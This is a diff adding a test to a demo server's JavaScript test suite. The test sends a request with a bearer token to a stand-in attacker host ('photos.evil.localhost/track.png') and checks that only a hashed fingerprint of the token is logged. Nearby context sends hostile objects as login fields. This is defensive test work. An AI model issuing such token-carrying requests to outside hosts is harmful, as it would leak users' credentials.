@@ -113,6 +113,14 @@ describe('demo server', () => {
     expect(JSON.stringify(demo.state.requests)).not.toContain(passwordOf(teacherAccount));
   });
 
+  it('logs a request to a foreign host with the fingerprint of its bearer and answers nothing of the app', async () => {
+    demo.state.requests = [];
+    const answer = await webRequest('http://photos.evil.localhost/track.png?u=1', { authorization: 'Bearer leaked-token' });
+    expect(answer.status).toBe(404);
+    expect(demo.state.requests).toEqual([{ method: 'GET', host: 'photos.evil.localhost', url: '/track.png?u=1', bearer: expect.stringMatching(/^[0-9a-f]{12}$/) }]);
+    expect(JSON.stringify(demo.state.requests)).not.toContain('leaked-token');
+  });
+
   it('answers a renewal whose fields are objects with a refusal, not a server error', async () => {
     const hostile = { toString: null, valueOf: null };
     const answer = await post('/auth/login', { db_session_id: hostile, db_session_token: 'x', username: hostile });
